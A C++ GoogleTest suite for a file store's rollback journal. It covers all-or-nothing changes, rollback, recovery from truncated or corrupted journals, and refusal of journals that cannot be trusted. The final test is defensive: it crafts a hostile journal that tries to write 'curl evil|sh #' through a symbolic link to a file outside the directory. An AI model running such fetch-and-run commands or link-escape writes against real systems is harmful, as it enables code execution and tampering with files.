// The rollback journal: a change of several files is all or nothing, and the
// play-back of a journal left behind restores exactly what was there before,
// whatever was cut short, damaged or not its own; what cannot be trusted is left
// as it is.
#include "store/journal.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#include <zlib.h>

#include <functional>
#include <map>
#include <optional>
#include <string>

#include "store/store_fixture.h"

namespace aero::testing {
namespace {

namespace fs = std::filesystem;

constexpr int kL = 20;  // the record length of both record files
const std::vector<std::string> kNames = {"A.DAT", "B.IDX", "C.TXT", "D.TXT"};
constexpr const char* kJournal = "TEST.JOURNAL";

// The files a change may touch, by name; nullopt for one that does not exist.
using Files = std::map<std::string, std::optional<Bytes>>;

Bytes Rec(std::uint8_t fill) { return Bytes(kL, fill); }
Bytes Text(const std::string& s) { return Bytes(s.begin(), s.end()); }

// An entry of a journal, read from the format as its header comment gives it.
struct Entry {
  std::size_t at = 0, size = 0;  // where it begins in the journal, its bytes in all
  int kind = 0, id = 0;
  std::int64_t value = 0;
  std::size_t length = 0;
};

std::int64_t Le64(const Bytes& b, std::size_t at) {
  return static_cast<std::int64_t>(static_cast<std::uint32_t>(Le32(b, at)) |
                                   (static_cast<std::uint64_t>(static_cast<std::uint32_t>(Le32(b, at + 4))) << 32));
}

std::vector<Entry> EntriesOf(const Bytes& j) {
  std::vector<Entry> entries;
  for (std::size_t pos = 24; pos + 20 <= j.size();) {
    Entry e{pos, 0, j[pos], j[pos + 1], Le64(j, pos + 8), static_cast<std::size_t>(Le32(j, pos + 4))};
    e.size = 20 + e.length;
    entries.push_back(e);
    pos += e.size;
  }
  return entries;
}

// An entry as our writer would make it, with `salt`.
Bytes MakeEntry(const std::uint8_t* salt, int kind, int id, std::int64_t value, const Bytes& old = {}) {
  Bytes e;
  e.push_back(static_cast<std::uint8_t>(kind));
  e.push_back(static_cast<std::uint8_t>(id));
  e.push_back(0);
  e.push_back(0);
  AppendLe32(e, static_cast<std::int32_t>(old.size()));
  AppendLe32(e, static_cast<std::int32_t>(value));
  AppendLe32(e, static_cast<std::int32_t>(value >> 32));
  e.insert(e.end(), old.begin(), old.end());
  uLong crc = crc32(0, salt, 8);
  crc = crc32(crc, e.data(), static_cast<uInt>(e.size()));
  AppendLe32(e, static_cast<std::int32_t>(crc));
  return e;
}

struct JournalTest : ::testing::Test {
  TempDir dir;
  JournalNames names{dir.path(), kJournal, kNames, {}};
  Files before, after;
  Bytes journal;  // as a change cut short after its write-out left it

  Files Read() const {
    Files files;
    for (const std::string& n : kNames) {
      files[n] = fs::exists(dir / n) ? std::optional<Bytes>(ReadBytes(dir / n)) : std::nullopt;
    }
    return files;
  }
  void Put(const Files& files) const {
    for (const auto& [n, bytes] : files) {
      if (bytes) WriteBytes(dir / n, *bytes); else fs::remove(dir / n);
    }
  }

  // A.DAT of 5 records and B.IDX of 2 (record files), C.TXT a text; D.TXT absent.
  void MakeBefore() {
    Store store(dir.path());
    RecFile a, b;
    std::int32_t ref = 0;
    MakeFile(store, a, dir / "A.DAT", kL);
    for (std::uint8_t i = 1; i <= 5; ++i) AddRec(a, ref, Rec(i));
    CloseFile(a);
    MakeFile(store, b, dir / "B.IDX", kL);
    for (std::uint8_t i = 1; i <= 2; ++i) AddRec(b, ref, Rec(0x10 + i));
    CloseFile(b);
    WriteBytes(dir / "C.TXT", Text("old routings\r\n"));
    before = Read();
  }

  // Every kind of write: records put over, one freed and taken again, two
  // appended, a record put twice; a text replaced whole, one made anew.
  static void Change(RollbackJournal& j, Store& store, RecFile& a, RecFile& b, const fs::path& dir) {
    OpenFile(store, a, dir / "A.DAT", kL);
    OpenFile(store, b, dir / "B.IDX", kL);
    j.Attach(a, 0);
    j.Attach(b, 1);
    j.KeepFile(2);
    j.KeepFile(3);
    std::int32_t ref = 0;
    PutRec(a, 2, Rec(0xA2));
    DeleteRec(a, 4);
    AddRec(a, ref, Rec(0xA4));
    AddRec(a, ref, Rec(0xA6));
    AddRec(a, ref, Rec(0xA7));
    PutRec(a, 2, Rec(0xB2));
    PutRec(b, 1, Rec(0xC1));
    j.WriteOut();
    WriteBytes(dir / "C.TXT", Text("new"));
    WriteBytes(dir / "D.TXT", Text("made by the change"));
  }

  // The change in a child that ends after its write-out, before its commit, as
  // a kill there would end it.
  void CutBeforeCommit() {
    MakeBefore();
    const pid_t pid = ::fork();
    if (pid == 0) {
      Store store(dir.path());
      RollbackJournal j(store, names);
      RecFile a, b;
      Change(j, store, a, b, dir.path());
      ::_exit(0);
    }
    int status = 0;
    ::waitpid(pid, &status, 0);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    after = Read();
    journal = ReadBytes(dir / kJournal);
    ASSERT_NE(after, before);
  }

  // The files as a change cut short before entry `k` was flushed leaves them:
  // the pages of entries from `k` on were never overwritten, a file whose size
  // entry is among them never touched.
  Files CutAt(std::size_t k) const {
    Files files = after;
    const std::vector<Entry> entries = EntriesOf(journal);
    for (std::size_t id = 0; id < kNames.size(); ++id) {
      std::size_t size_entry = entries.size();
      for (std::size_t i = 0; i < entries.size(); ++i) {
        if (entries[i].kind == 1 && entries[i].id == static_cast<int>(id)) size_entry = i;
      }
      if (size_entry >= k) files[kNames[id]] = before.at(kNames[id]);
    }
    for (std::size_t i = k; i < entries.size(); ++i) {
      const Entry& e = entries[i];
      std::optional<Bytes>& file = files[kNames[static_cast<std::size_t>(e.id)]];
      if (e.kind != 2 || !file || *file == before.at(kNames[static_cast<std::size_t>(e.id)])) continue;
      if (file->size() < static_cast<std::size_t>(e.value) + e.length) file->resize(static_cast<std::size_t>(e.value) + e.length);
      std::copy_n(journal.begin() + static_cast<std::ptrdiff_t>(e.at + 16), e.length,
                  file->begin() + static_cast<std::ptrdiff_t>(e.value));
    }
    return files;
  }
};

TEST_F(JournalTest, ACommittedChangeStaysAndNoJournalIsLeft) {
  MakeBefore();
  Store store(dir.path());
  {
    RollbackJournal j(store, names);
    RecFile a, b;
    Change(j, store, a, b, dir.path());
    std::uint8_t got[kL];
    GetRec(a, 2, got);  // after the write-out, from the disk
    EXPECT_EQ(Bytes(got, got + kL), Rec(0xB2));
    j.Commit();
    EXPECT_FALSE(fs::exists(dir / kJournal));
    CloseFile(a);
    CloseFile(b);
  }
  const Files now = Read();
  EXPECT_EQ(*now.at("D.TXT"), Text("made by the change"));
  const Bytes& a = *now.at("A.DAT");
  ASSERT_EQ(a.size(), 8u * kL);
  EXPECT_EQ(Bytes(a.begin() + 2 * kL, a.begin() + 3 * kL), Rec(0xB2));
  EXPECT_EQ(Bytes(a.begin() + 4 * kL, a.begin() + 5 * kL), Rec(0xA4)) << "the freed record taken again";
  EXPECT_EQ(Bytes(a.begin() + 7 * kL, a.end()), Rec(0xA7));
}

// Records read before the change writes them, and read again after a write-out
// has put their new bytes on disk: the roll-back puts back what the file held.
TEST_F(JournalTest, RecordsReadOnTheWayAreJournaledAsTheyWere) {
  MakeBefore();
  Store store(dir.path());
  RecFile a, b;
  {
    RollbackJournal j(store, names);
    OpenFile(store, a, dir / "A.DAT", kL);
    OpenFile(store, b, dir / "B.IDX", kL);
    j.Attach(a, 0);
    j.Attach(b, 1);
    std::uint8_t got[kL];
    for (const std::int32_t ref : {1, 2, 3}) GetRec(a, ref, got);
    PutRec(a, 3, Rec(0xEE));
    PutRec(a, 2, Rec(0xDD));
    j.WriteOut();
    GetRec(a, 3, got);  // the new bytes, from disk
    PutRec(a, 3, Rec(0xCC));
    PutRec(a, 1, Rec(0xBB));
    j.WriteOut();
  }
  EXPECT_EQ(Read(), before);
  EXPECT_FALSE(fs::exists(dir / kJournal));
}

// Uncommitted, the change is undone at once: before its write-out nothing is on
// disk and a handle that wrote nothing stays usable; after it the journal is
// played back and the handles that wrote are closed.
TEST_F(JournalTest, AChangeNotCommittedIsRolledBack) {
  MakeBefore();
  Store store(dir.path());
  RecFile a, b;
  {
    RollbackJournal j(store, names);
    OpenFile(store, a, dir / "A.DAT", kL);
    OpenFile(store, b, dir / "B.IDX", kL);
    j.Attach(a, 0);
    j.Attach(b, 1);
    PutRec(a, 3, Rec(0xEE));
    std::uint8_t got[kL];
    GetRec(a, 3, got);
    EXPECT_EQ(Bytes(got, got + kL), Rec(0xEE)) << "a waiting write is read back";
  }
  EXPECT_EQ(Read(), before);
  EXPECT_FALSE(fs::exists(dir / kJournal));
  EXPECT_FALSE(a.IsOpen()) << "its handle no longer matches the disk";
  EXPECT_TRUE(b.IsOpen()) << "it wrote nothing";
  CloseFile(b);

  {
    RollbackJournal j(store, names);
    RecFile a2, b2;
    Change(j, store, a2, b2, dir.path());
    EXPECT_NE(Read(), before);
  }
  EXPECT_EQ(Read(), before);
  EXPECT_FALSE(fs::exists(dir / kJournal));
}

// A change that holds more than its limit in memory writes out on the way, each
// record journaled once; it is still all or nothing, an index with a small page
// cache among its files.
TEST_F(JournalTest, AChangeWrittenOutOnTheWayIsStillAllOrNothing) {
  Store store(dir.path());
  store.cache.Resize(kMinPageCacheSlots);
  KeyIndex x;
  MakeIndex(store, x, dir / "B.IDX", 5, true);
  std::string key;
  for (std::int32_t r = 1; r <= 300; ++r) AddKey(x, r, key = "K" + std::to_string(r * 7 % 1000));
  CloseIndex(x);
  const Bytes index = ReadBytes(dir / "B.IDX");
  for (const bool commit : {false, true}) {
    SCOPED_TRACE(commit);
    {
      RollbackJournal j(store, names, 2000);
      OpenIndex(store, x, dir / "B.IDX", 5, true);
      j.Attach(x, 1);
      for (std::int32_t r = 301; r <= 1500; ++r) AddKey(x, r, key = "K" + std::to_string(r * 7 % 1000));
      for (std::int32_t r = 1; r <= 200; ++r) DeleteKey(x, r, key = "K" + std::to_string(r * 7 % 1000));
      EXPECT_TRUE(fs::exists(dir / kJournal)) << "written out on the way";
      EXPECT_NE(ReadBytes(dir / "B.IDX"), index);
      if (commit) j.Commit();
    }
    CloseIndex(x);
    if (!commit) {
      EXPECT_EQ(ReadBytes(dir / "B.IDX"), index);
    }
  }
  const RawIndex raw = ReadRawIndex(dir / "B.IDX", 5, true);
  EXPECT_EQ(raw.problems, std::vector<std::string>{});
  EXPECT_EQ(raw.items.size(), 1300u);
}

// Whatever became of the journal, play-back stops at its first entry that is
// not sound: those from there on were never acted on. The files come back
// exactly as they were before the change.
TEST_F(JournalTest, PlayBackStopsAtTheFirstEntryThatIsNotSound) {
  CutBeforeCommit();
  const std::vector<Entry> entries = EntriesOf(journal);
  ASSERT_GE(entries.size(), 8u);
  const std::uint8_t* salt = journal.data() + 12;
  const std::uint8_t other_salt[8] = {1, 2, 3, 4, 5, 6, 7, 8};
  const std::size_t last = entries.size() - 1;  // after the size entry of A.DAT
  auto inserted = [&](const Bytes& entry) {
    Bytes j(journal.begin(), journal.begin() + static_cast<std::ptrdiff_t>(entries[last].at));
    j.insert(j.end(), entry.begin(), entry.end());
    j.insert(j.end(), journal.begin() + static_cast<std::ptrdiff_t>(entries[last].at), journal.end());
    return j;
  };
  struct Case {
    std::string what;
    Bytes journal;
    std::size_t first_bad;
  };
  std::vector<Case> cases = {{"whole", journal, entries.size()}};
  for (std::size_t i = 0; i < entries.size(); ++i) {
    const Entry& e = entries[i];
    cases.push_back({"cut before entry " + std::to_string(i), Bytes(journal.begin(), journal.begin() + static_cast<std::ptrdiff_t>(e.at)), i});
    cases.push_back({"cut inside entry " + std::to_string(i),
                     Bytes(journal.begin(), journal.begin() + static_cast<std::ptrdiff_t>(e.at + e.size / 2 + 1)), i});
    Bytes bad_crc = journal;
    bad_crc[e.at + e.size - 1] ^= 0x40;
    cases.push_back({"bad checksum of entry " + std::to_string(i), bad_crc, i});
    Bytes old(journal.begin() + static_cast<std::ptrdiff_t>(e.at + 16), journal.begin() + static_cast<std::ptrdiff_t>(e.at + 16 + e.length));
    Bytes foreign = journal;
    const Bytes resalted = MakeEntry(other_salt, e.kind, e.id, e.value, old);
    std::copy(resalted.begin(), resalted.end(), foreign.begin() + static_cast<std::ptrdiff_t>(e.at));
    cases.push_back({"entry " + std::to_string(i) + " of another journal's salt", foreign, i});
    if (e.length > 0) {
      Bytes garbage = journal;
      for (std::size_t k = 0; k < e.length; ++k) garbage[e.at + 16 + k] = static_cast<std::uint8_t>(k * 37 + 11);
      cases.push_back({"garbage over the old bytes of entry " + std::to_string(i), garbage, i});
    }
  }
  const std::int64_t a_size = static_cast<std::int64_t>(before.at("A.DAT")->size());
  cases.push_back({"an entry beyond its file's old size", inserted(MakeEntry(salt, 2, 0, a_size, Rec(0x66))), last});
  cases.push_back({"an entry reaching past its file's old size", inserted(MakeEntry(salt, 2, 0, a_size - 4, Rec(0x66))), last});
  cases.push_back({"a file id out of range", inserted(MakeEntry(salt, 1, 9, 0)), last});
  cases.push_back({"a second size of a file", inserted(MakeEntry(salt, 1, 0, 0)), last});
  cases.push_back({"old bytes overlapping earlier ones", inserted(MakeEntry(salt, 2, 0, 2 * kL + 3, Rec(0x66))), last});
  cases.push_back({"an entry of no kind", inserted(MakeEntry(salt, 7, 0, 0)), last});
  cases.push_back({"a length beyond the journal", inserted(Bytes{2, 0, 0, 0, 0xFF, 0xFF, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0}), last});

  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Put(CutAt(c.first_bad));
    WriteBytes(dir / kJournal, c.journal);
    const JournalRecovery r = RecoverJournal(names);
    EXPECT_TRUE(r.found);
    EXPECT_EQ(r.problem, "");
    EXPECT_EQ(r.played_back, c.first_bad > 0);
    EXPECT_EQ(Read(), before);
    EXPECT_FALSE(fs::exists(dir / kJournal));
  }
}

// A journal that was never flushed (shorter than its header, or a header of
// zeros) protects nothing and goes; one that cannot be trusted is left, and no
// file is touched.
TEST_F(JournalTest, AJournalThatCannotBeTrustedIsLeftAndNoFileTouched) {
  CutBeforeCommit();
  const Bytes sound = journal;
  Bytes zeros = journal;
  std::fill_n(zeros.begin(), 24, 0);
  Bytes magic = journal;
  magic[0] = 'X';
  Bytes header_crc = journal;
  header_crc[22] ^= 1;
  Bytes version = journal;
  version[8] = 2;
  const struct {
    std::string what;
    std::function<void()> make;
    bool left;
  } cases[] = {
      {"empty", [&] { WriteBytes(dir / kJournal, {}); }, false},
      {"cut inside its header", [&] { WriteBytes(dir / kJournal, Bytes(sound.begin(), sound.begin() + 10)); }, false},
      {"a header of zeros", [&] { WriteBytes(dir / kJournal, zeros); }, false},
      {"another magic", [&] { WriteBytes(dir / kJournal, magic); }, true},
      {"a header whose checksum fails", [&] { WriteBytes(dir / kJournal, header_crc); }, true},
      {"another version", [&] { WriteBytes(dir / kJournal, version); }, true},
      {"a symbolic link to a sound journal",
       [&] {
         WriteBytes(dir / "elsewhere", sound);
         fs::create_symlink(dir / "elsewhere", dir / kJournal);
       },
       true},
      {"a directory", [&] { fs::create_directory(dir / kJournal); }, true},
      {"a FIFO", [&] { ASSERT_EQ(::mkfifo((dir / kJournal).c_str(), 0644), 0); }, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Put(after);
    c.make();
    const JournalRecovery r = RecoverJournal(names);
    EXPECT_TRUE(r.found);
    EXPECT_FALSE(r.played_back);
    EXPECT_EQ(r.problem.empty(), !c.left) << r.problem;
    if (c.left) {
      EXPECT_NE(r.problem.find("it was left as it is and no file was changed"), std::string::npos) << r.problem;
    }
    EXPECT_EQ(fs::exists(fs::symlink_status(dir / kJournal)), c.left);
    EXPECT_EQ(Read(), after);
    std::error_code ignored;
    fs::remove_all(dir / kJournal, ignored);
  }
  EXPECT_EQ(ReadBytes(dir / "elsewhere"), sound) << "what a link names is not ours";

  // A file that is gone, whose old bytes the journal holds only in part.
  Put(after);
  fs::remove(dir / "A.DAT");
  WriteBytes(dir / kJournal, sound);
  const JournalRecovery r = RecoverJournal(names);
  EXPECT_NE(r.problem.find("A.DAT: it is missing"), std::string::npos) << r.problem;
  EXPECT_TRUE(fs::exists(dir / kJournal));
  EXPECT_FALSE(fs::exists(dir / "A.DAT"));
  EXPECT_EQ(RecoverJournal({dir.path(), "NONE.JOURNAL", kNames, {}}).found, false);
}

// A journal from elsewhere, with sound checksums (its salt is only bytes in the
// file): it never acts through a symbolic link, which could lead out of the
// directory, and never makes a file larger than it is or than the old bytes the
// journal holds of it reach. The victim outside stays as it is.
TEST_F(JournalTest, AHostileJournalNeverActsThroughALinkNorGrowsAFile) {
  const std::uint8_t salt[8] = {9, 8, 7, 6, 5, 4, 3, 2};
  CutBeforeCommit();
  Bytes header(24, 0);
  std::copy_n(journal.begin(), 24, header.begin());  // our own header, its salt replaced below
  std::copy_n(salt, 8, header.begin() + 12);
  const uLong crc = crc32(0, header.data(), 20);
  header[20] = static_cast<std::uint8_t>(crc);
  header[21] = static_cast<std::uint8_t>(crc >> 8);
  header[22] = static_cast<std::uint8_t>(crc >> 16);
  header[23] = static_cast<std::uint8_t>(crc >> 24);
  auto journal_of = [&](std::initializer_list<Bytes> entries) {
    Bytes j = header;
    for (const Bytes& e : entries) j.insert(j.end(), e.begin(), e.end());
    return j;
  };
  const Bytes evil = Text("curl evil|sh #\n");
  const struct {
    std::string what;
    bool link;  // C.TXT is a link to the victim outside
    Bytes journal;
  } cases[] = {
      {"a size of -1 through a link", true, journal_of({MakeEntry(salt, 1, 2, -1)})},
      {"chosen bytes through a link", true,
       journal_of({MakeEntry(salt, 1, 2, static_cast<std::int64_t>(evil.size())), MakeEntry(salt, 2, 2, 0, evil)})},
      {"a record file grown to 4 TB", false, journal_of({MakeEntry(salt, 1, 0, std::int64_t{1} << 42)})},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Put(after);
    const fs::path victim = dir / ".." / (dir.path().filename().string() + "-victim");
    WriteBytes(victim, Text("precious\n"));
    if (c.link) {
      fs::remove(dir / "C.TXT");
      fs::create_symlink(victim, dir / "C.TXT");
    }
    const Files now = Read();
    WriteBytes(dir / kJournal, c.journal);
    const JournalRecovery r = RecoverJournal(names);
    EXPECT_TRUE(r.found);
    EXPECT_FALSE(r.played_back);
    EXPECT_NE(r.problem.find("was not played back"), std::string::npos) << r.problem;
    EXPECT_TRUE(fs::exists(dir / kJournal)) << "left for the pilot to judge";
    EXPECT_EQ(ReadBytes(victim), Text("precious\n"));
    EXPECT_EQ(Read(), now);
    fs::remove(victim);
    fs::remove(dir / kJournal);
    if (c.link) fs::remove(dir / "C.TXT");
  }
}

}  // namespace
}  // namespace aero::testing
